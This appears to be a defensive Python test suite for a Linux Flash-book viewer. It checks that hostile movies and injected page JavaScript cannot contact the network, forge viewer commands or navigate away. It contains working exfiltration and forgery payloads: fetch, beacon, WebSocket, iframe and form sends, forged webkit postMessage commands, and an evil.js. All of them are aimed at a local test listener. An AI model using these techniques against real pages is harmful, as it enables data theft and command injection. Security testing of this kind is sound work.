"""What a hostile book can do to the Linux viewer's web page, end to end. Each
run is in a network namespace of its own with a listener on 127.0.0.1 that
logs every connection: movies load from it in every way ActionScript has,
run page JavaScript that sends to it (ExternalInterface.call), forge the
page's messages to the viewer and try to take the page away; a copy of the
viewer whose own page script misbehaves shows what the page's policy and
the view's navigation rules stop by themselves. Nothing may reach the
listener, no forged command may arrive, each load fails as the load of a
missing file does, and the book plays on."""

import os
import unittest
import urllib.parse

import harness
from harness import (FPS, call_js, clear, clip, connect_socket, fetch, fs, get_url, load_movie_num, load_variables,
                     load_xml, pause, report, wait)

CLOSE = fs("function_close")
FORGED = "http://report.invalid/forged/0/"  # what a forged command would make the recorder log

needs_network = unittest.skipUnless(harness.can_make_networks(), "no network namespaces here (needs root)")


def run_in_network(test, book, *args, program=None, until="alive", timeout=90, meanwhile=None):
    """The book in a private network until its `until` report (after
    meanwhile(session, run), if given); the run and what reached the
    listener."""
    network = test.network
    with harness.Session() as session:
        run = session.start_viewer(book.exe, *args, program=program, wrapper=network.wrapper())
        try:
            if meanwhile:
                meanwhile(session, run)
            run.wait_report(until, timeout=timeout)
        finally:
            window = run.book_window(5)
            if window:
                session.close_window(window.id)
            run.wait(30)
    return run, network.connections()


@needs_network
class MovieLoads(harness.TestCase):
    """A movie loads from http(s) addresses in every way ActionScript 2 has:
    each fails as the same load of a file the book does not have."""

    @classmethod
    def setUpClass(cls):
        super().setUpClass()
        cls.network = harness.PrivateNetwork(cls.tmp)
        u = cls.network.url
        https = u("https-fetch").replace("http:", "https:")
        # name: (the load from the network, the same load of a missing file)
        cls.ROWS = {
            "loadvars": (fetch("loadvars", u("loadvars")), fetch("loadvars", "missing.txt")),
            "https": (fetch("https", https), fetch("https", "missing.txt")),
            "clip": (clip("clip", u("clip.swf")), clip("clip", "missing.swf")),
            "xml": (load_xml("xml", u("xml")), load_xml("xml", "missing.xml")),
            # Nothing listens on the port after it.
            "socket": (connect_socket("socket", "127.0.0.1", cls.network.port),
                       connect_socket("socket", "127.0.0.1", cls.network.port + 1)),
        }
        steps = [load_variables(u("loadvariablesnum")), load_movie_num(5, u("level5.swf")),
                 get_url(u("geturl-blank"), "_blank"), get_url(u("geturl-self"))]
        for name, (network, _) in cls.ROWS.items():
            steps.append(network)
        steps += [wait(name, 5 * FPS) for name in cls.ROWS] + [pause(1), report("leak")]
        steps += [report(name) for name in cls.ROWS]
        # The same loads of missing files, reported under the names with a "-".
        for name, (_, missing) in cls.ROWS.items():
            steps += [clear(name), missing, wait(name, 5 * FPS), report(name + "-", name)]
        steps += [report("alive", "vx_id"), CLOSE]
        book = harness.make_book(os.path.join(cls.tmp, "book"), "Loads", steps=steps)
        cls.viewer, cls.connections = run_in_network(cls, book)
        cls.values = cls.viewer.values()

    def test_nothing_reaches_the_network(self):
        self.assertEqual(self.connections, [], self.viewer.describe())
        # Nothing that loadVariablesNum or loadMovieNum brought set a variable.
        self.assertIsNone(self.values["leak"], self.viewer.describe())

    def test_each_load_fails_as_a_missing_file_does(self):
        for name in self.ROWS:
            with self.subTest(name):
                self.assertIn(name + "-", self.values, self.viewer.describe())
                self.assertEqual(self.values[name], self.values[name + "-"], self.viewer.describe())
        self.assertEqual(self.values["loadvars"], "~failed")
        self.assertNotEqual(self.values["socket"], "connected")

    def test_the_book_plays_on(self):
        self.assertEqual(self.values["alive"], "Loads.swf", self.viewer.describe())
        self.assertCleanExit(self.viewer)
        # A refused load is told once on standard error.
        self.assertIn("vellix-viewer: refused connect-src of the page: http://127.0.0.1:", self.viewer.stderr)


def js(body):
    """Page JavaScript as ExternalInterface.call runs it: a function of the
    listener's address for the row that says 'ran' when it ran."""
    return "(function (u) { %s; return 'ran'; })" % body


def forged_post(handler, message):
    return "window.webkit.messageHandlers.%s.postMessage(%s)" % (handler, message)


@needs_network
class PageJavaScript(harness.TestCase):
    """A movie runs page JavaScript through ExternalInterface.call (and
    getURL("javascript:...")): it sends to the listener in every way a page
    has, posts forged commands and engine events to the viewer from the page
    and from a frame, calls the page's functions for the viewer, and leaves
    for another page. None of it runs, and the movie's own fscommand still
    works."""

    ROWS = [
        ("fetch", js("fetch(u)")),
        ("xhr", js("var x = new XMLHttpRequest(); x.open('GET', u); x.send()")),
        ("image", js("new Image().src = u")),
        ("websocket", js("new WebSocket(u.replace('http:', 'ws:'))")),
        ("beacon", js("navigator.sendBeacon(u, 'data')")),
        ("eventsource", js("new EventSource(u)")),
        ("window-open", js("window.open(u)")),
        ("iframe", js("var f = document.createElement('iframe'); f.src = 'data:text/html,' + encodeURIComponent("
                      "'<script>" + forged_post("fscommand", "[\"\", \"%siframe=vyes\", \"0\"]" % FORGED) +
                      "; fetch(\"' + u + '\");</' + 'script>'); document.body.appendChild(f)")),
        ("command", js(forged_post("fscommand", "['', '%scommand=vyes', '0']" % FORGED))),
        ("event", js("document.dispatchEvent(new CustomEvent('vellix-message', {detail: JSON.stringify("
                     "['fscommand', '', '%sevent=vyes', '0'])}))" % FORGED)),
        ("start-failed", js(forged_post("engine", "['start-failed', 'forged', '0']"))),
        ("load", js("vellix.load({way: 'direct', url: u, background: '#000000', flashVars: [], later: []})")),
        ("location", js("setTimeout(function () { location.href = u; }, 0)")),
    ]

    @classmethod
    def setUpClass(cls):
        super().setUpClass()
        cls.network = harness.PrivateNetwork(cls.tmp)
        u = cls.network.url
        steps = [call_js("js-" + name, code, u(name)) for name, code in cls.ROWS]
        steps += [get_url("javascript:fetch('%s')" % u("javascript-url")), get_url(u("javascript-self"), "_self")]
        steps += [pause(2)] + [report("js-" + name) for name, _ in cls.ROWS]
        # The movie's own commands go on: a report is one.
        steps += [report("alive", "vx_id"), CLOSE]
        cls.book = harness.make_book(os.path.join(cls.tmp, "book"), "Scripts", steps=steps)
        cls.viewer, cls.connections = run_in_network(cls, cls.book)
        cls.values = cls.viewer.values()

    def test_no_script_of_the_movie_runs(self):
        for name, _ in self.ROWS:
            with self.subTest(name):
                self.assertIsNone(self.values.get("js-" + name, "not reported"), self.viewer.describe())
        self.assertIn("vellix-viewer: refused script-src of the page: eval", self.viewer.stderr)

    def test_nothing_reaches_the_network(self):
        self.assertEqual(self.connections, [], self.viewer.describe())

    def test_no_forged_message_counts(self):
        self.assertEqual(self.viewer.reports("forged"), [], self.viewer.describe())
        self.assertNotIn("did not start", self.viewer.stderr)
        self.assertEqual(self.viewer.session.opens(), [], self.viewer.describe())

    def test_the_book_plays_on_in_its_page(self):
        self.assertEqual(self.values["alive"], "Scripts.swf", self.viewer.describe())
        self.assertEqual([r.movie for r in self.viewer.reports()], ["Scripts.swf"] * (len(self.ROWS) + 1))
        self.assertCleanExit(self.viewer)


@needs_network
class ActionScript3(harness.TestCase):
    """An ActionScript 3 movie tries a URLLoader, a Loader and a Socket
    against the listener, and page JavaScript that fetches from it: the
    loads fail as those of missing files do, the socket does not connect,
    the script does not run."""

    def test_no_network(self):
        if not os.path.exists(harness.AS3_NETWORK_PROBE):
            self.skipTest("no ActionScript 3 movies (haxe)")
        with open(harness.AS3_NETWORK_PROBE, "rb") as f:
            movie = f.read()
        self.network = harness.PrivateNetwork(self.tmp)
        book = harness.make_book(os.path.join(self.tmp, "book"), "Probe", movie=movie)
        run, connections = run_in_network(self, book, str(self.network.port), until="done")
        values = run.values("as3")
        self.assertEqual(connections, [], run.describe())
        self.assertEqual(values["urlloader"], values["urlloader_missing"], run.describe())
        self.assertEqual(values["loader"], values["loader_missing"], run.describe())
        self.assertEqual(values["urlloader"], "ioerror")
        self.assertNotIn(values["socket"], ("connected", "pending"), run.describe())
        self.assertIsNone(values["js"], run.describe())
        self.assertCleanExit(run)


class WebsiteData(harness.TestCase):
    """The web engine keeps what the page stores (a movie's shared objects,
    its caches) in memory: after a run, nothing of it is on the disk."""

    def test_nothing_on_the_disk(self):
        book = harness.make_book(os.path.join(self.tmp, "book"), "Data", steps=[
            report("ready", "vx_id"), pause(1), CLOSE])
        with harness.Session() as session:
            run = session.run_viewer(book.exe, timeout=60)
            stored = []
            for folder in (session.env["XDG_DATA_HOME"], session.env["XDG_CACHE_HOME"], session.env["HOME"]):
                for root, dirs, files in os.walk(folder):
                    for name in dirs + files:
                        # A persistent context's folder, and the salt of each
                        # of its stores.
                        if name in ("vellix-viewer", "salt") or name.endswith(".sqlite"):
                            stored.append(os.path.relpath(os.path.join(root, name), session.dir))
        self.assertCleanExit(run)
        self.assertEqual(run.values(), {"ready": "Data.swf"}, run.describe())
        self.assertEqual(stored, [])


# Appended to the page script of a copy of the viewer: as if a script had got
# into the page after all, it tries everything that leaves the page at once
# (with the listener's address as ADDRESS), and the page itself last.
FOREIGN = r"""
(() => {
  const u = (name) => ADDRESS + name;
  const add = (tag, attributes) => {
    const element = document.createElement(tag);
    for (const [name, value] of Object.entries(attributes)) element.setAttribute(name, value);
    (document.body || document.documentElement).appendChild(element);
    return element;
  };
  const attempts = {
    fetch: () => fetch(u("fetch")).catch(() => {}),
    xhr: () => { const x = new XMLHttpRequest(); x.open("GET", u("xhr")); x.send(); },
    image: () => { new Image().src = u("image"); },
    websocket: () => new WebSocket(u("websocket").replace("http:", "ws:")),
    beacon: () => navigator.sendBeacon(u("beacon"), "data"),
    eventsource: () => new EventSource(u("eventsource")),
    stylesheet: () => add("link", { rel: "stylesheet", href: u("stylesheet") }),
    font: () => new FontFace("x", "url(" + u("font") + ")").load().catch(() => {}),
    audio: () => add("audio", { src: u("audio"), autoplay: "" }),
    bookScript: () => add("script", { src: BOOK_SCRIPT }),
    inlineScript: () => add("script", {}).textContent = "fetch('" + u("inline-script") + "')",
    dataFrame: () => add("iframe", { src: "data:text/html," + encodeURIComponent(
      "<script>window.webkit.messageHandlers.fscommand.postMessage(['', FORGED + 'frame=vyes', '0']);" +
      "fetch('" + u("data-frame") + "');</" + "script>") }),
    remoteFrame: () => add("iframe", { src: u("remote-frame") }),
    pageFrame: () => add("iframe", { src: location.href }),
    object: () => add("object", { data: u("object") }),
    windowOpen: () => window.open(u("window-open")),
    // A new window the reader's click asked for.
    click: () => document.addEventListener("click", () => window.open(u("window-open-click")), true),
    form: () => {
      const form = add("form", { action: u("form"), method: "POST" });
      form.submit();
    },
  };
  for (const attempt of Object.values(attempts)) {
    try { attempt(); } catch (e) {}
  }
  setTimeout(() => add("meta", { "http-equiv": "refresh", content: "0;url=" + u("refresh") }), 200);
  setTimeout(() => { location.href = u("location"); }, 400);
})();
"""


@needs_network
class ForeignScriptInThePage(harness.TestCase):
    """Should a script get into the page after all, the page's policy and the
    view's rules still hold: no connection, no frame, no script of the book's
    folder, no new window, no other page."""

    def test_the_page_stays_closed(self):
        self.network = harness.PrivateNetwork(self.tmp)
        # In a folder whose name the page's address encodes: the policy and
        # the viewer's rules name the page's files exactly all the same.
        prefix = os.path.join(self.tmp, "뷰어 (copy);x,y")
        program = harness.copy_of_viewer(prefix)
        book = harness.make_book(os.path.join(self.tmp, "book"), "Foreign", steps=[
            report("ready", "vx_id"), pause(3), report("alive", "vx_id"), CLOSE],
            files={"evil.js": "fetch('%s')" % self.network.url("book-script")})
        script = os.path.join(prefix, "share", "vellix", "player.js")
        book_script = "vellix://local" + urllib.parse.quote(os.path.join(book.folder, "evil.js"))
        foreign = (FOREIGN.replace("ADDRESS", repr(self.network.url(""))).replace("BOOK_SCRIPT", repr(book_script))
                   .replace("FORGED", repr(FORGED)))
        with open(script, "a", encoding="utf-8") as f:
            f.write(foreign)

        def click(session, run):
            run.wait_report("ready", timeout=60)
            window = run.book_window(5)
            session.xdotool("mousemove", "--window", window.id, 200, 200, "click", 1)

        run, connections = run_in_network(self, book, program=program, meanwhile=click)
        self.assertEqual(connections, [], run.describe())
        self.assertEqual(run.reports("forged"), [], run.describe())
        self.assertEqual(run.values(), {"ready": "Foreign.swf", "alive": "Foreign.swf"}, run.describe())
        self.assertCleanExit(run)
        # What was refused is told on standard error, once for each kind.
        for kind in ("a navigation of the page", "a new window", "connect-src of the page", "frame-src of the page",
                     "script-src-elem of the page"):
            self.assertEqual(run.stderr.count("vellix-viewer: refused " + kind + ":"), 1, run.stderr)


if __name__ == "__main__":
    unittest.main()
